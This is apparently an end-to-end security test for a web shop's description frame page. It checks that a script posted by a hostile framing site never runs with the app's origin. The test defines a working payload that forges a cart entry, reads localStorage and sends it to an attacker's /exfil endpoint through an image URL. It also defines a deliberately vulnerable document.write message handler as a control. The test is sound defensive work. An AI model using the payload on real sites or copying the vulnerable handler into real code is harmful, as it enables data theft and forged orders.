// The description frame page (APP/description-frame.html) as a page of another origin would use it: framed by
// that page and sent a page with a script. The script must never run, least of all with the app's origin (where
// it could post on the bag's channel, read and write the stored bag, and carry data out in a picture's address).
import http from 'node:http';
import path from 'node:path';
import type { AddressInfo } from 'node:net';
import type { Frame, Locator, Page } from 'playwright-core';
import messages from '../../App/custom/vornik/messages';
import { serveFolder, type Served } from '../../tools/prerender/capture';
import { afterAll, beforeAll } from 'vitest';
import { describe, expect, it } from './fixture';
import { appUrl, control, openApp, openProductFromRoot, shownScene } from './support';

const STORE_ID = 4817302;
const SOUPS = [4817330, 4817331, 4817332];
const SOUP_OF_THE_DAY = 481730122;
const OWN_DESCRIPTION =
  '<p id="own">Polévka podle sezóny.</p><img src="http://127.0.0.1:8787/media/4817302/desc/soup.png">';

interface Hostile {
  origin: string;
  /** The addresses of the pictures asked for, by the origin of the page that asked. */
  exfiltrated: string[];
  close(): Promise<void>;
}

// What the old frame page did with a posted page, to check the attack on a page of the attacker's own.
const VULNERABLE_FRAME =
  '<!doctype html><script>addEventListener("message", function (e) {' +
  ' if (e.data && e.data.kind === "page") { document.open(); document.write(e.data.value); document.close(); } });' +
  ' parent.postMessage({ channel: "qz-embedded-page", kind: "ready", value: "" }, "*");</script>';

/** The page the attacker's site shows: it frames `target` (sandboxed or not) and sends it a page with a script. */
function hostilePage(origin: string): string {
  const forgedBag = {
    storeId: STORE_ID,
    items: [
      {
        product: { id: SOUP_OF_THE_DAY, name: 'Polévka dne', price: 0.01, options: [] },
        count: 42,
        selectedOptions: {},
      },
    ],
  };
  const payload =
    '<script>' +
    'var who = self.origin;' +
    'try { localStorage.setItem("forged", "1"); } catch (e) {}' +
    `try { new BroadcastChannel("qz-bag").postMessage(${JSON.stringify(forgedBag)}); } catch (e) {}` +
    'var stored = ""; try { stored = JSON.stringify(localStorage); } catch (e) {}' +
    `new Image().src = "${origin}/exfil?from=" + encodeURIComponent(who) + "&data=" + encodeURIComponent(stored);` +
    'parent.postMessage({ ran: who }, "*");' +
    '</script>';
  return `<!doctype html><body><script>
    var params = new URLSearchParams(location.search);
    window.reports = [];
    var attacked = [];
    function attack(target) {
      if (!target || attacked.indexOf(target) >= 0) return;
      attacked.push(target);
      target.postMessage({ channel: "qz-embedded-page", kind: "page", value: ${JSON.stringify(payload).replace(/<\//g, '<\\/')} }, "*");
    }
    addEventListener("message", function (event) {
      var data = event.data || {};
      if (data.ran !== undefined) window.reports.push({ ran: data.ran, control: event.source === control.contentWindow });
      if (data.kind === "ready") attack(event.source);
    });
    var frame = document.createElement("iframe");
    if (params.get("sandbox") === "1") frame.sandbox = "allow-scripts";
    frame.src = params.get("target");
    var control = document.createElement("iframe");
    // Once the app's frame has loaded (and been attacked), the same attack on a page of this site: its report
    // comes after the app frame's would have.
    frame.onload = function () {
      attack(frame.contentWindow);
      control.src = "/vulnerable-frame.html";
      document.body.appendChild(control);
    };
    document.body.appendChild(frame);
  </script></body>`;
}

async function startHostile(host: string): Promise<Hostile> {
  const exfiltrated: string[] = [];
  let origin = '';
  const server = http.createServer((request, response) => {
    const url = new URL(request.url ?? '/', origin);
    response.setHeader('connection', 'close');
    if (url.pathname === '/exfil') {
      exfiltrated.push(url.searchParams.get('from') ?? '');
      response.writeHead(204);
      response.end();
    } else if (url.pathname === '/vulnerable-frame.html') {
      response.writeHead(200, { 'content-type': 'text/html' });
      response.end(VULNERABLE_FRAME);
    } else {
      response.writeHead(200, { 'content-type': 'text/html' });
      response.end(hostilePage(origin));
    }
  });
  await new Promise<void>((resolve) => server.listen(0, host, resolve));
  origin = `http://${host}:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    exfiltrated,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

/** The description's frame once its page has run. */
async function descriptionFrame(details: Locator, timeout?: number): Promise<Frame> {
  const handle = await details.locator('[data-testid="product-description"] iframe').elementHandle({ timeout });
  const frame = await handle?.contentFrame();
  if (!frame) throw new Error('no description frame');
  return frame;
}

/** The app opened with a description of ours on the soup of the day. */
async function withOwnDescription(page: Page): Promise<void> {
  await control('reset', {});
  await control('products/update', { storeId: STORE_ID, id: SOUP_OF_THE_DAY, patch: { description: OWN_DESCRIPTION } });
  await openApp(page);
}

describe('the description frame framed by another site', () => {
  let sibling: Hostile;
  let otherSite: Hostile;
  // The same build on a plain static host that sends no headers: the frame page must hold on its own.
  let plainHost: Served;

  beforeAll(async () => {
    sibling = await startHostile('127.0.0.1');
    otherSite = await startHostile('127.0.0.2');
    plainHost = await serveFolder(path.resolve(__dirname, '../../.tmp/e2e/vornik'));
  });
  afterAll(async () => {
    await Promise.allSettled([sibling?.close(), otherSite?.close(), plainHost?.close()]);
    await control('reset', {});
  });

  it.for([
    ['a sibling origin frames it', 'sibling', 'app', false],
    ['a sibling origin frames it sandboxed', 'sibling', 'app', true],
    ['another site frames it', 'otherSite', 'app', false],
    ['a sibling origin frames it from a host that sends no headers', 'sibling', 'plain', false],
    ['a sibling origin frames it sandboxed from a host that sends no headers', 'sibling', 'plain', true],
  ] as const)('runs no script it is sent when %s', async ([, attacker, host, sandboxed], { app }) => {
    const hostile = attacker === 'sibling' ? sibling : otherSite;
    const appOrigin = host === 'app' ? new URL(appUrl()).origin : plainHost.origin;
    hostile.exfiltrated.length = 0;
    // The attacker's page in a tab beside the app's, in the same browser profile.
    const page = await app.context().newPage();
    const target = `${appOrigin}/description-frame.html`;
    await page.goto(`${hostile.origin}/?target=${encodeURIComponent(target)}&sandbox=${sandboxed ? 1 : 0}`);
    type Report = { ran: string; control: boolean };
    const reports = () => page.evaluate(() => (window as unknown as { reports: Report[] }).reports);
    // The same attack on the attacker's own frame has run, after the app's frame was sent it.
    await expect.poll(async () => (await reports()).some((report) => report.control)).toBe(true);
    expect((await reports()).filter((report) => !report.control)).toEqual([]);
    expect(hostile.exfiltrated.filter((from) => from !== hostile.origin)).toEqual([]);
    // Nothing reached the app's tab: no forged line on the bag's channel, nothing written to its storage.
    expect(await app.evaluate(() => localStorage.getItem('forged'))).toBeNull();
    expect(await app.getByTestId('bag-badge-count').count()).toBe(0);
    await page.close();
  });

  it("still shows the app's own descriptions", async ({ phone: app }) => {
    await withOwnDescription(app);
    const details = await openProductFromRoot(app, SOUPS, SOUP_OF_THE_DAY);
    const frame = await descriptionFrame(details);
    await expect
      .poll(() =>
        frame
          .locator('#own')
          .textContent()
          .catch(() => null),
      )
      .toBe('Polévka podle sezóny.');
    // Its picture comes from the store's media origin, which the frame's policy allows.
    await expect
      .poll(() =>
        frame
          .locator('img')
          .evaluate((img) => (img as HTMLImageElement).naturalWidth)
          .catch(() => 0),
      )
      .toBeGreaterThan(0);
  });
});

describe('the description without a network', () => {
  it("shows the app's own notice in place of the browser's error page, and the description once online and tapped", async ({
    phone: app,
  }) => {
    await withOwnDescription(app);
    // The app's own files come from its offline shell.
    await app.waitForFunction(() => navigator.serviceWorker.controller !== null, undefined, { timeout: 20000 });
    await app.context().setOffline(true);
    const details = await openProductFromRoot(app, SOUPS, SOUP_OF_THE_DAY);
    const notice = details.getByTestId('product-description-offline');
    await notice.waitFor({ timeout: 10000 });
    expect(await notice.textContent()).toBe(messages.PRODUCT_DETAILS_DESCRIPTION_OFFLINE);
    expect(await details.locator('[data-testid="product-description"] iframe').isVisible()).toBe(false);
    await app.context().setOffline(false);
    // Coming online tries again where the browser says so, at a moment of its own; a tap on the notice always
    // does. Whichever comes first, the frame tried again is a new one. (A notice that goes while it is tapped
    // has been taken by the other.)
    await expect
      .poll(async () => {
        if ((await notice.count()) > 0)
          await notice.dispatchEvent('click', undefined, { timeout: 1000 }).catch(() => {});
        return descriptionFrame(details, 1000)
          .then((frame) => frame.locator('#own').textContent({ timeout: 1000 }))
          .catch(() => null);
      })
      .toBe('Polévka podle sezóny.');
    await notice.waitFor({ state: 'detached' });
    expect(await shownScene(app, 'product-details').isVisible()).toBe(true);
  });
});
